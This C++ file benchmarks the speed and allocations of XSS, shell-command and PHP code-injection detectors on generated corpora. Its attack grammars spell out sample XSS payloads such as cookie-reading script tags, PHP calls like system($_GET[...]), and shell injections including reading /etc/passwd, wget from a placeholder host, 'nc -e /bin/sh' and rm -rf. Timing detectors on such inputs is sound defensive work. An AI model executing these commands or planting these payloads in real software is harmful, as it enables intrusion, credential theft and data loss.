// Benchmarks of the XSS, shell-command and PHP code-injection detectors on a generated corpus (fixed seeds):
// benign argument and header values, attacks from small grammars, and adversarial long inputs at 1 KiB,
// 64 KiB and 1 MiB. Each benchmark reports ns per value (the time column divided by "values"), bytes per
// second, heap allocations per call (counted by the replaced global operator new) and time per byte.
#include <benchmark/benchmark.h>

#include <cstdint>
#include <random>
#include <string>
#include <vector>

#include "alloc_counter.h"
#include "injection/cmdexe.h"
#include "injection/codeinjection_php.h"
#include "injection/xss.h"
#include "injection/xss_internal.h"

namespace {

using namespace vorsel::injection;

// --- corpus ---

template <typename T>
const T& Pick(std::mt19937& rng, const std::vector<T>& v) {
  // v must not be empty, as a remainder by zero is undefined. The reference returned points into
  // v.
  return v[rng() % v.size()];
}

// Both ends are included: lo 90 and hi 125 give a remainder by 36, 0 to 35, and so 90 to 125. hi
// must not be below lo.
std::string Num(std::mt19937& rng, int lo, int hi) {
  return std::to_string(lo + static_cast<int>(rng() % (hi - lo + 1)));
}

std::vector<std::string> BenignValues() {
  std::mt19937 rng(1);
  const std::vector<std::string> browsers = {"Chrome", "Firefox", "Safari", "Edg", "OPR"};
  const std::vector<std::string> systems = {"Windows NT 10.0; Win64; x64", "Macintosh; Intel Mac OS X 10_15_7",
                                            "X11; Linux x86_64", "iPhone; CPU iPhone OS 17_1 like Mac OS X",
                                            "Linux; Android 14; Pixel 8"};
  const std::vector<std::string> words = {"home",    "search", "products", "cart", "blog", "news", "about", "help",
                                          "account", "login",  "shoes",    "red",  "blue", "size", "sale",  "page"};
  const std::vector<std::string> names = {"anna", "john.smith", "m.rossi", "li_wei", "sam+news", "o'brien"};
  const std::vector<std::string> domains = {"example.com", "mail.example.org", "shop.example.net"};
  std::vector<std::string> out;
  // 400 values over 8 kinds make 50 of each, in a repeating order.
  for (int i = 0; i < 400; ++i) {
    switch (i % 8) {
      case 0:  // user agent
        out.push_back("Mozilla/5.0 (" + Pick(rng, systems) + ") AppleWebKit/537.36 (KHTML, like Gecko) " +
                      Pick(rng, browsers) + "/" + Num(rng, 90, 125) + ".0." + Num(rng, 1000, 6000) + "." +
                      Num(rng, 10, 200) + " Safari/537.36");
        break;
      case 1:  // Accept list
        out.push_back("text/html,application/xhtml+xml,application/xml;q=0.9,image/avif,image/webp,*/*;q=0.8");
        break;
      case 2:  // referer
        out.push_back("https://www." + Pick(rng, domains) + "/" + Pick(rng, words) + "/" + Pick(rng, words) +
                      "?q=" + Pick(rng, words) + "+" + Pick(rng, words) + "&page=" + Num(rng, 1, 40));
        break;
      case 3:  // cookie
        out.push_back("session=" + Num(rng, 100000, 999999) + "abcdef" + Num(rng, 1000, 9999) + "; theme=" +
                      Pick(rng, words) + "; _ga=GA1.2." + Num(rng, 100000, 999999) + "." + Num(rng, 100000, 999999));
        break;
      case 4:  // e-mail
        out.push_back(Pick(rng, names) + "@" + Pick(rng, domains));
        break;
      case 5:  // price
        out.push_back(Num(rng, 1, 999) + "." + Num(rng, 10, 99) + (rng() % 2 ? " EUR" : ""));
        break;
      case 6:  // free text
        out.push_back(Pick(rng, words) + " " + Pick(rng, words) + " - " + Pick(rng, words) + ", " + Pick(rng, words));
        break;
      case 7:  // short argument
        out.push_back(Pick(rng, words));
        break;
    }
  }
  return out;
}

// Puts together an optional breakout, a tag, one attribute and a payload, drawn independently.
// Some mixes make little sense, such as a style attribute holding a script call; that does no harm
// here, as RunCorpus measures time and does not check what a detector answers.
std::vector<std::string> XssAttacks() {
  std::mt19937 rng(2);
  const std::vector<std::string> tags = {"script", "img", "svg", "iframe", "body", "a", "div", "object", "b"};
  const std::vector<std::string> attrs = {"onerror", "onload", "onclick", "onmouseover", "href", "src", "style"};
  const std::vector<std::string> payloads = {"alert(1)",          "javascript:alert(1)",
                                             "&#106;avascript:x", "background:url(x.css)",
                                             "x:expression(1)",   "prompt(document.cookie)"};
  // The empty entry leaves the tag at the start of the value; the others first close a quoted
  // attribute or a tag.
  const std::vector<std::string> breakouts = {"", "\">", "'>", "\" ", "' ", "` "};
  std::vector<std::string> out;
  for (int i = 0; i < 200; ++i) {
    out.push_back(Pick(rng, breakouts) + "<" + Pick(rng, tags) + " " + Pick(rng, attrs) + "=" + Pick(rng, payloads) +
                  ">");
  }
  return out;
}

// Joins a lead, a separator and a command, for example "x; id". There are 5 * 5 * 8 = 200
// combinations for 200 draws, so values can repeat.
std::vector<std::string> ShellAttacks() {
  std::mt19937 rng(3);
  const std::vector<std::string> lead = {"x", "1", "a b", "\"", "'"};
  const std::vector<std::string> ops = {";", "|", "&&", "||", "&"};
  const std::vector<std::string> cmds = {"cat /etc/passwd", "sleep 5",    "wget http://x/y", "nc -e /bin/sh x", "id",
                                         "rm -rf /tmp/x",   "bash -c id", "x=$(id)"};
  std::vector<std::string> out;
  for (int i = 0; i < 200; ++i) out.push_back(Pick(rng, lead) + Pick(rng, ops) + " " + Pick(rng, cmds));
  return out;
}

// Builds a call on a request parameter, such as x;system($_GET[3]). The functions are mixed:
// strlen and base64_decode do not run code themselves, unlike eval or system.
std::vector<std::string> PhpAttacks() {
  std::mt19937 rng(4);
  const std::vector<std::string> lead = {"", "x;", "a=", "\"", "${", "1}"};
  const std::vector<std::string> fns = {"system", "eval", "exec", "passthru", "base64_decode", "assert", "strlen"};
  std::vector<std::string> out;
  for (int i = 0; i < 200; ++i) out.push_back(Pick(rng, lead) + Pick(rng, fns) + "($_GET[" + Num(rng, 0, 9) + "])");
  return out;
}

// Long inputs shaped to make the scanners work hardest.
std::string Adversarial(int kind, std::size_t size) {
  static const std::vector<std::pair<std::string, std::string>> shapes = {
      {"", "/"},                  // 0: slashes
      {"<!--", "-\0"},            // 1: comment with dash-NUL pairs
      {"<a href=", "&#x0A;"},     // 2: entity-encoded href
      {"<b ", "a"},               // 3: long attribute name
      {"<div style=", "url(x)"},  // 4: many url(
      {"\"", "x\\\""},            // 5: unclosed shell quote with escapes
      {"", "("},                  // 6: open-paren runs
      {"", "<b>"},                // 7: many tags
  };
  // Kinds past the table wrap round, so 8 would give shape 0.
  const auto& [prefix, unit] = shapes[static_cast<std::size_t>(kind) % shapes.size()];
  std::string s = prefix;
  // The table's unit for shape 1 was converted from a C string and so ends at the NUL, leaving a
  // lone dash; the length 2 given here keeps the NUL in the unit.
  std::string u = kind == 1 ? std::string("-\0", 2) : unit;
  while (s.size() < size) s += u;
  // Cuts the last unit to reach the exact size: shape 2 at 1024 bytes has 8 bytes of prefix and
  // 169 whole entities, then only the first two characters of another.
  s.resize(size);
  return s;
}

// Runs fn over the whole corpus in each iteration, so the time column is that of one pass. The
// result goes to DoNotOptimize, which stops the compiler from dropping the call.
template <typename Fn>
void RunCorpus(benchmark::State& state, const std::vector<std::string>& corpus, Fn fn) {
  std::size_t bytes = 0;
  for (const auto& v : corpus) bytes += v.size();
  for (const auto& v : corpus) fn(v);  // warm the buffer pool and the tables
  // Read after the warm-up pass, so allocations made only on first use are not counted.
  const std::uint64_t before = vorsel::bench::AllocationCount();
  for (auto _ : state) {
    for (const auto& v : corpus) benchmark::DoNotOptimize(fn(v));
  }
  const double calls = static_cast<double>(state.iterations()) * static_cast<double>(corpus.size());
  const double allocs = static_cast<double>(vorsel::bench::AllocationCount() - before);
  state.SetBytesProcessed(static_cast<std::int64_t>(state.iterations() * bytes));
  state.counters["values"] = static_cast<double>(corpus.size());
  // The rate flag divides the calls by the elapsed time and the invert flag turns that over,
  // giving seconds per value: 400 values in 100 microseconds come to 2.5e-7, which is 250 ns.
  state.counters["ns/value"] = benchmark::Counter(calls, benchmark::Counter::kIsRate | benchmark::Counter::kInvert);
  state.counters["allocs/call"] = allocs / calls;
  state.counters["s/byte"] = benchmark::Counter(static_cast<double>(state.iterations() * bytes),
                                                benchmark::Counter::kIsRate | benchmark::Counter::kInvert);
}

// Built on the first call and then shared, so the XSS, shell and PHP benchmarks read the same
// values.
const std::vector<std::string>& Benign() {
  static const auto v = BenignValues();
  return v;
}

void BM_XSS_Benign(benchmark::State& s) {
  RunCorpus(s, Benign(), [](const std::string& v) { return IsXSS(v); });
}
// Same values as BM_XSS_Benign, but through the internal entry point, so the two times can be set
// side by side.
void BM_XSS_Benign_FullPath(benchmark::State& s) {
  RunCorpus(s, Benign(), [](const std::string& v) { return xss::IsXSSFull(v); });
}
void BM_XSS_Attacks(benchmark::State& s) {
  // Static because the library may call the function several times while it settles the iteration
  // count; the corpus is then made only once.
  static const auto v = XssAttacks();
  RunCorpus(s, v, [](const std::string& x) { return IsXSS(x); });
}
void BM_CmdExe_Benign(benchmark::State& s) {
  RunCorpus(s, Benign(), [](const std::string& v) { return IsCmdExe(v).match; });
}
void BM_CmdExe_Attacks(benchmark::State& s) {
  static const auto v = ShellAttacks();
  RunCorpus(s, v, [](const std::string& x) { return IsCmdExe(x).match; });
}
void BM_Php_Benign(benchmark::State& s) {
  RunCorpus(s, Benign(), [](const std::string& v) { return IsCodeInjectionPhp(v, 0).match; });
}
void BM_Php_Attacks(benchmark::State& s) {
  static const auto v = PhpAttacks();
  RunCorpus(s, v, [](const std::string& x) { return IsCodeInjectionPhp(x, 0).match; });
}

// Adversarial inputs: range(0) is the shape, range(1) the size in bytes.
void BM_XSS_Adversarial(benchmark::State& s) {
  // A corpus of one value, so ns/value is the time of one iteration. It is built before the loop
  // and not timed.
  const std::vector<std::string> v = {Adversarial(static_cast<int>(s.range(0)), static_cast<std::size_t>(s.range(1)))};
  RunCorpus(s, v, [](const std::string& x) { return IsXSS(x); });
}
void BM_CmdExe_Adversarial(benchmark::State& s) {
  const std::vector<std::string> v = {Adversarial(static_cast<int>(s.range(0)), static_cast<std::size_t>(s.range(1)))};
  RunCorpus(s, v, [](const std::string& x) { return IsCmdExe(x).match; });
}
void BM_Php_Adversarial(benchmark::State& s) {
  const std::vector<std::string> v = {Adversarial(static_cast<int>(s.range(0)), static_cast<std::size_t>(s.range(1)))};
  RunCorpus(s, v, [](const std::string& x) { return IsCodeInjectionPhp(x, 0).match; });
}

// Registers each shape at 1024, 65536 and 1048576 bytes. With linear work s/byte stays about level
// across the three; a climb with size points to work growing faster than the input.
void Sizes(benchmark::internal::Benchmark* b, std::vector<int> shapes) {
  for (int shape : shapes) {
    for (int size : {1 << 10, 1 << 16, 1 << 20}) b->Args({shape, size});
  }
}

BENCHMARK(BM_XSS_Benign);
BENCHMARK(BM_XSS_Benign_FullPath);
BENCHMARK(BM_XSS_Attacks);
BENCHMARK(BM_CmdExe_Benign);
// Four threads read the one Benign corpus at once, timed by wall clock.
BENCHMARK(BM_CmdExe_Benign)->Threads(4)->UseRealTime();
BENCHMARK(BM_CmdExe_Attacks);
BENCHMARK(BM_Php_Benign);
BENCHMARK(BM_Php_Attacks);
// Leaves out shapes 5 and 6, the shell quote and the open parentheses; six shapes at three sizes
// make 18 runs.
BENCHMARK(BM_XSS_Adversarial)->Apply([](benchmark::internal::Benchmark* b) { Sizes(b, {0, 1, 2, 3, 4, 7}); });
BENCHMARK(BM_CmdExe_Adversarial)->Apply([](benchmark::internal::Benchmark* b) { Sizes(b, {0, 5, 6}); });
BENCHMARK(BM_Php_Adversarial)->Apply([](benchmark::internal::Benchmark* b) { Sizes(b, {6}); });

}  // namespace

BENCHMARK_MAIN();
